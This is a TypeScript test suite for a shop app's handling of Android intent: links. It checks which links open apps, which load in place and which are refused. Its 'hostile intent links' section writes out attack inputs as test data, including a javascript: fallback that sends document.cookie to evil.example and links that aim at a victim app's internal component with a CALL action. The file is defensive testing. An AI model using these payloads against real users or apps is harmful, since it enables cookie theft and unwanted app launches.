// Intent links as pages write them, put to the policy after a tap: what opens, what loads in
// place, and what is refused. Android's intent syntax is Intent.parseUri's (android.content
// .Intent, parseUriInternal); Chrome's handling of the fallback is
// components/external_intents ExternalNavigationHandler.handleFallbackUrl.
import { PRIMARY } from '../../support/shop';
import {
  MAX_INTENT_FIELDS,
  MAX_NUMBER_LENGTH,
  parseIntentUri,
} from '../../../src/rules/links/intent_uri';
import { createNavigationRequestHandler } from '../../../src/rules/other_apps/hand_out';
import { createUrlLauncher } from '../../../src/platform/url_launcher';
import { NavigationGestures } from '../../../src/rules/other_apps/navigation_gesture';
import { UserActivation } from '../../../src/rules/other_apps/user_activation';
import { AndroidLinking } from '../../support/android_linking';
import { flush } from '../../support/fakes';

const P = PRIMARY;
const enc = encodeURIComponent;

/**
 * The policy over a launcher on Android's Linking.openURL (support/android_linking.ts), where
 * no activity takes the `noAppFor` schemes. Returns, in order, what opened ("open …"), what
 * loaded in place ("load …") and what was logged ("log …").
 */
async function follow(url: string, noAppFor: string[] = [], tapped = true): Promise<string[]> {
  const outcome: string[] = [];
  const activation = new UserActivation();
  const android = new AndroidLinking();
  for (const scheme of noAppFor) android.noAppFor.add(scheme);
  const launcher = createUrlLauncher({
    ...android,
    openURL: (text) => {
      const before = android.opened.length;
      const answer = android.openURL(text);
      if (android.opened.length > before) outcome.push(`open ${text}`);
      return answer;
    },
  });
  const decide = createNavigationRequestHandler(
    launcher,
    (context, error) => outcome.push(`log ${context}: ${String(error)}`),
    {
      gestures: new NavigationGestures(activation),
      loadInPlace: (page) => void outcome.push(`load ${page}`),
      navigationAllowed: () => {},
      // The shopper, asked, says "Cancel".
      askToOpen: (question) => {
        outcome.push(`ask ${question.url()}`);
        return Promise.resolve(false);
      },
    },
  );
  if (tapped) {
    activation.touchStarted({ pageX: 10, pageY: 10 }, 1);
    activation.touchEnded();
  }
  expect(decide({ url })).toBe(false);
  for (let i = 0; i < 10; i += 1) await flush();
  return outcome;
}

const refused = (reason: string) => [
  `log navigation blocked: MalformedIntentError: Malformed intent link: ${reason}`,
];

describe('intent links in use', () => {
  it.each([
    [
      'directions in a maps app',
      'intent://maps.example.com/maps?daddr=52.52,13.40#Intent;scheme=https;package=com.example.maps;end',
      [],
      ['open https://maps.example.com/maps?daddr=52.52,13.40'],
    ],
    [
      'a place as a geo: URI',
      'intent:0,0?q=Main%20Street%201#Intent;scheme=geo;package=com.example.maps;end',
      [],
      ['open geo:0,0?q=Main%20Street%201'],
    ],
    [
      'a UPI payment',
      'intent://pay?pa=shop@bank&pn=Shop&am=249.00&cu=INR&tn=Order%2042#Intent;scheme=upi;package=com.example.pay;end',
      [],
      ['open upi://pay?pa=shop@bank&pn=Shop&am=249.00&cu=INR&tn=Order%2042'],
    ],
    [
      'an app store page',
      'intent://details?id=com.example.app&referrer=utm_source%3Dshop#Intent;scheme=market;package=com.android.vending;end',
      [],
      ['open market://details?id=com.example.app&referrer=utm_source%3Dshop'],
    ],
    [
      'a WhatsApp share, the app installed',
      `intent://send?text=${enc('Look: https://' + P + '/p/1')}#Intent;scheme=whatsapp;package=com.whatsapp;S.browser_fallback_url=${enc('https://wa.me/?text=Look')};end`,
      [],
      [`open whatsapp://send?text=${enc('Look: https://' + P + '/p/1')}`],
    ],
    [
      'a WhatsApp share, no app for it: its fallback opens outside',
      `intent://send?text=Hi#Intent;scheme=whatsapp;package=com.whatsapp;S.browser_fallback_url=${enc('https://wa.me/?text=Hi')};end`,
      ['whatsapp'],
      ['open https://wa.me/?text=Hi'],
    ],
    [
      'the shop\'s "open in the app" banner for its own https page',
      `intent://${P}/p/7?ref=banner#Intent;scheme=https;package=com.example.shop;S.browser_fallback_url=${enc('https://' + P + '/p/7')};end`,
      [],
      [`load https://${P}/p/7?ref=banner`],
    ],
    [
      'the banner for an app scheme, the app not installed: the shop page loads in place',
      `intent://products/7#Intent;scheme=shopapp;package=com.example.shop;S.browser_fallback_url=${enc('http://' + P + '/p/7')};end`,
      ['shopapp'],
      [`load https://${P}/p/7`],
    ],
    [
      'the banner for an app scheme, the app not installed, an https fallback',
      `intent://products/7#Intent;scheme=shopapp;S.browser_fallback_url=${enc('https://' + P + '/p/7?x=1')};end`,
      ['shopapp'],
      [`load https://${P}/p/7?x=1`],
    ],
    [
      'as many fields as are read',
      `intent://maps.example.com/#Intent;scheme=https;${'S.a=b;'.repeat(MAX_INTENT_FIELDS - 1)}end`,
      [],
      ['open https://maps.example.com/'],
    ],
    [
      'a package and a fallback only: the fallback',
      `intent:#Intent;package=com.example.app;S.browser_fallback_url=${enc('https://store.example/app?id=1')};end`,
      [],
      ['open https://store.example/app?id=1'],
    ],
    [
      'a scheme written in capitals',
      'INTENT://maps.example.com/#Intent;scheme=https;end',
      [],
      ['open https://maps.example.com/'],
    ],
    [
      'a fragment in the target, before the fields',
      'intent://maps.example.com/p#top#Intent;scheme=https;end',
      [],
      ['open https://maps.example.com/p#top'],
    ],
    [
      'a shop host in a scheme the web view cannot show',
      `intent://${P}/list.pdf#Intent;scheme=ftp;end`,
      [],
      [`open ftp://${P}/list.pdf`],
    ],
  ])('%s', async (_, url, noApp, expected) => {
    expect(await follow(url, noApp)).toEqual(expected);
  });
});

describe('intent links as Android reads them', () => {
  // Intent.parseUri stops at "end", parses extras with Java's number parsers (a throw there and
  // Chrome opens nothing), and builds the data URI from the scheme field as written.
  it.each([
    [
      "Chrome's testIntentWithWeirdSchemeLaunched: the scheme kept as written",
      'intent://#Intent;package=com.test.package;scheme=w3irD;end;',
      ['open w3irD://'],
    ],
    [
      "Chrome's testIntentToPdfFileOpensApp",
      'intent://yoursite.com/mypdf.pdf#Intent;action=VIEW;category=BROWSABLE;scheme=http;package=com.adobe.reader;end;',
      ['open http://yoursite.com/mypdf.pdf'],
    ],
    [
      "Chrome's testSms_DispatchIntentSchemedUrlToDefaultSmsApp",
      'intent://012345678?body=hello%20there/#Intent;scheme=sms;end',
      ['open sms://012345678?body=hello%20there/'],
    ],
    [
      'an app scheme in capitals, its host lowered as hosts are',
      'intent://Products/7#Intent;scheme=ShopApp;end',
      ['open ShopApp://products/7'],
    ],
    [
      'a shop look-alike in capitals stays foreign, its scheme as written',
      `intent://${P.toUpperCase()}.evil.example/#Intent;scheme=hTTps;end`,
      [`open hTTps://${P}.evil.example/`],
    ],
    [
      "a shop host in capitals is a shop page, whatever the scheme's case",
      `intent://WWW.${P.toUpperCase()}/p#Intent;scheme=HTTPS;end`,
      [`load HTTPS://WWW.${P.toUpperCase()}/p`],
    ],
    [
      'http to a shop host in capitals loads its https form',
      `intent://${P.toUpperCase()}/p#Intent;scheme=Http;end`,
      [`load https://${P.toUpperCase()}/p`],
    ],
    [
      'every value Android takes, at the edges of its type',
      'intent://maps.example.com/#Intent;scheme=https;b.a=-128;b.b=+127;s.c=-32768;s.d=32767;' +
        'i.e=-2147483648;i.f=002147483647;l.g=-9223372036854775808;l.h=9223372036854775807;' +
        'd.i=1e-3;d.j=.5;d.k=1.;f.l=-Infinity;f.m=NaN;d.n=%201.5f%20;d.o=0x1.8p1;c.p=%25;' +
        'B.q=maybe;S.r=;launchFlags=0x10000000;launchFlags=-0x80000000;launchFlags=%231F;' +
        'launchFlags=017;launchFlags=0;sourceBounds=0%200%2010%2010;sourceBounds=whatever;' +
        `i.z=${'0'.repeat(MAX_NUMBER_LENGTH - 1)}1;c.y=${'z'.repeat(MAX_NUMBER_LENGTH)};end`,
      ['open https://maps.example.com/'],
    ],
  ])('%s', async (_, url, expected) => {
    expect(await follow(url)).toEqual(expected);
  });

  it('reads nothing after "end": a fallback written there is never used', async () => {
    const url = `intent://x#Intent;scheme=nosuchapp;end;S.browser_fallback_url=${enc('https://evil.example/')};end`;
    expect(await follow(url, ['nosuchapp'])).toEqual([
      'log no app opened a link: HandOutFailedError: Hand-out failed: no app takes the link',
    ]);
  });

  it.each([
    // Chrome's testExceptions: NumberFormatException, URISyntaxException, IndexOutOfBounds.
    [
      'an int that is no int',
      'intent://foo#Intent;scheme=https;i.FOO=0.1;end',
      'a value Android refuses',
    ],
    [
      'a field Android does not know',
      'intent://foo#Intent;scheme=https;invalid=asdf;end',
      'unknown field',
    ],
    ['an extra without its "="', 'intent://foo#Intent;scheme=https;c.%;end', 'unknown field'],
    ['a byte past 127', 'intent://x#Intent;scheme=https;b.n=128;end', 'a value Android refuses'],
    [
      'a short past -32768',
      'intent://x#Intent;scheme=https;s.n=-32769;end',
      'a value Android refuses',
    ],
    [
      'an int past 2^31 - 1',
      'intent://x#Intent;scheme=https;i.n=2147483648;end',
      'a value Android refuses',
    ],
    [
      'a long past 2^63 - 1',
      'intent://x#Intent;scheme=https;l.n=9223372036854775808;end',
      'a value Android refuses',
    ],
    ['an empty int', 'intent://x#Intent;scheme=https;i.n=;end', 'a value Android refuses'],
    ['a sign alone', 'intent://x#Intent;scheme=https;i.n=-;end', 'a value Android refuses'],
    ['an int in hex', 'intent://x#Intent;scheme=https;i.n=0x10;end', 'a value Android refuses'],
    [
      'a broken escape in an int',
      'intent://x#Intent;scheme=https;i.n=1%zz;end',
      'a value Android refuses',
    ],
    [
      'an exponent without digits',
      'intent://x#Intent;scheme=https;d.x=1e;end',
      'a value Android refuses',
    ],
    ['a point alone', 'intent://x#Intent;scheme=https;f.x=.;end', 'a value Android refuses'],
    [
      'infinity in lower case',
      'intent://x#Intent;scheme=https;d.x=infinity;end',
      'a value Android refuses',
    ],
    ['an empty char', 'intent://x#Intent;scheme=https;c.c=;end', 'a value Android refuses'],
    [
      'a number longer than any link writes, which Java would take',
      `intent://x#Intent;scheme=https;i.n=${'0'.repeat(MAX_NUMBER_LENGTH)}1;end`,
      'a value Android refuses',
    ],
    [
      'flags past an int',
      'intent://x#Intent;scheme=https;launchFlags=0x80000000;end',
      'a value Android refuses',
    ],
    [
      'flags in octal with an 8',
      'intent://x#Intent;scheme=https;launchFlags=08;end',
      'a value Android refuses',
    ],
    [
      'flags with a sign after "0x"',
      'intent://x#Intent;scheme=https;launchFlags=0x-1;end',
      'a value Android refuses',
    ],
    [
      'bounds past an int',
      'intent://x#Intent;scheme=https;sourceBounds=0%200%202147483648%201;end',
      'a value Android refuses',
    ],
    [
      "a selector's extra Android refuses",
      'intent://x#Intent;scheme=https;SEL;i.n=x;end',
      'a value Android refuses',
    ],
  ])('opens nothing for %s', async (_, url, reason) => {
    expect(await follow(url)).toEqual(refused(reason));
  });
});

describe('a floating-point extra', () => {
  // The grammar Double.valueOf's Javadoc gives (and FloatingDecimal.parseHexString's pattern),
  // after String.trim: the one-pass reader must take exactly what it matches.
  const JAVA_DOUBLE =
    /^[+-]?(?:NaN|Infinity|(?:[0-9]+\.?[0-9]*|\.[0-9]+)(?:[eE][+-]?[0-9]+)?[fFdD]?|0[xX](?:[0-9a-fA-F]+\.?|[0-9a-fA-F]*\.[0-9a-fA-F]+)[pP][+-]?[0-9]+[fFdD]?)$/;
  const trim = (value: string) => value.replace(/^[\u0000-\u0020]+|[\u0000-\u0020]+$/g, '');
  const takes = (value: string) => {
    try {
      parseIntentUri(`intent://x#Intent;scheme=https;d.x=${enc(value)};end`, 100);
      return true;
    } catch {
      return false;
    }
  };

  it('is read as Java reads it, for every text of four pieces', () => {
    const pieces = ['', '+', '-', '0', '7', '12', '.', 'e', 'E', 'x', '0x', 'p', 'f', 'D', 'a'];
    const differ: string[] = [];
    for (const a of pieces)
      for (const b of pieces)
        for (const c of pieces)
          for (const d of [...pieces, 'NaN', 'Infinity', ' ', '\t']) {
            const value = a + b + c + d;
            if (JAVA_DOUBLE.test(trim(value)) !== takes(value)) differ.push(value);
          }
    expect(differ).toEqual([]);
  });
});

describe('hostile intent links: only a plain view of the URI ever reaches Android', () => {
  it.each([
    [
      'a component, action, categories, flags and extras',
      'intent://evil.example/#Intent;scheme=https;component=com.victim/.Internal;action=android.intent.action.CALL;category=android.intent.category.LAUNCHER;launchFlags=0x10000001;S.token=x;i.n=2;B.b=true;end',
      [],
      ['open https://evil.example/'],
    ],
    [
      'a selector with its own scheme and component',
      'intent://evil.example/#Intent;scheme=https;SEL;scheme=file;component=com.victim/.Files;end',
      [],
      ['open https://evil.example/'],
    ],
    [
      "a selector's fallback, which is never the intent's",
      `intent://x#Intent;scheme=nosuchapp;SEL;S.browser_fallback_url=${enc('https://evil.example/')};end`,
      ['nosuchapp'],
      ['log no app opened a link: HandOutFailedError: Hand-out failed: no app takes the link'],
    ],
    [
      'a javascript: fallback',
      `intent://x#Intent;scheme=nosuchapp;S.browser_fallback_url=${enc("javascript:location='https://evil.example/?'+document.cookie")};end`,
      ['nosuchapp'],
      ['log no app opened a link: HandOutFailedError: Hand-out failed: no app takes the link'],
    ],
    [
      'a fallback with a broken escape',
      'intent://x#Intent;scheme=nosuchapp;S.browser_fallback_url=https%3A%2F%2Fa.example%2F%zz;end',
      ['nosuchapp'],
      ['log no app opened a link: HandOutFailedError: Hand-out failed: no app takes the link'],
    ],
    [
      'an intent fallback',
      `intent:#Intent;package=com.example;S.browser_fallback_url=${enc('intent://x#Intent;scheme=https;end')};end`,
      [],
      [
        'log no app opened a link: HandOutFailedError: Hand-out failed: the intent link names no app link and no fallback',
      ],
    ],
    [
      'a fallback that needs no tap is still not loaded while the target opened',
      `intent://maps.example.com/#Intent;scheme=https;S.browser_fallback_url=${enc('https://' + P + '/')};end`,
      [],
      ['open https://maps.example.com/'],
    ],
  ])('%s', async (_, url, noApp, expected) => {
    expect(await follow(url, noApp)).toEqual(expected);
  });

  it.each([
    ['no fields at all', 'intent://evil.example/', 'no fields'],
    ['fields not last', 'intent://x#Intent;scheme=https;end#more', 'no fields'],
    ['no "end"', 'intent://x#Intent;scheme=https;', 'fields not closed by "end"'],
    ['no ";" before "end"', 'intent://x#Intent;scheme=httpsend', 'fields not closed by "end"'],
    [
      'a field Android does not know',
      'intent://x#Intent;scheme=https;target=x;end',
      'unknown field',
    ],
    ['an extra of no type', 'intent://x#Intent;scheme=https;X.key=1;end', 'unknown field'],
    ['an extra without its dot', 'intent://x#Intent;scheme=https;Sfoo=1;end', 'unknown field'],
    ['an extra without a value', 'intent://x#Intent;scheme=https;S.key;i.n=1;end', 'unknown field'],
    ['a selector with more letters', 'intent://x#Intent;scheme=https;SELF;end', 'unknown field'],
    ['an extra without a key', 'intent://x#Intent;scheme=https;S.=1;end', 'unknown field'],
    ['a scheme that is none', 'intent://x#Intent;scheme=ht tp;end', 'scheme field is not a scheme'],
    [
      'an escaped colon in the scheme',
      'intent://x#Intent;scheme=https%3A;end',
      'scheme field is not a scheme',
    ],
    [
      'a broken escape in the scheme',
      'intent://x#Intent;scheme=%zz;end',
      'broken escape in a field',
    ],
    [
      'an intent inside an intent',
      'intent://x#Intent;scheme=intent;end',
      'an intent link inside an intent link',
    ],
    [
      'nothing to view',
      'intent://x#Intent;package=com.example;action=android.intent.action.MAIN;end',
      'names no link',
    ],
    [
      'more fields than any real one',
      `intent://x#Intent;scheme=https;${'S.a=b;'.repeat(MAX_INTENT_FIELDS)}end`,
      'too many fields',
    ],
  ])('refuses %s, and logs it without the URL', async (_, url, reason) => {
    expect(await follow(url)).toEqual(refused(reason));
  });

  it('an intent link a script fires without a tap is put to the shopper; after "Cancel" its fallback stays unused', async () => {
    const url = `intent://products/7#Intent;scheme=shopapp;S.browser_fallback_url=${enc('https://' + P + '/p/7')};end`;
    expect(await follow(url, [], false)).toEqual([
      'ask shopapp://products/7',
      'log no app opened a link: HandOutRefusedError: Hand-out refused: the shopper chose not to open it',
    ]);
  });

  it('keeps the target of a 2 MiB intent link whole, and reads its host from its start', () => {
    const data = `//maps.example.com/?q=${'a%20'.repeat(512 * 1024)}`;
    const link = parseIntentUri(`intent:${data}#Intent;scheme=https;end`, 1300);
    expect(link.target?.text === `https:${data}`).toBe(true);
    expect(link.target?.head.length).toBe('https:'.length + 1300);
  });
});
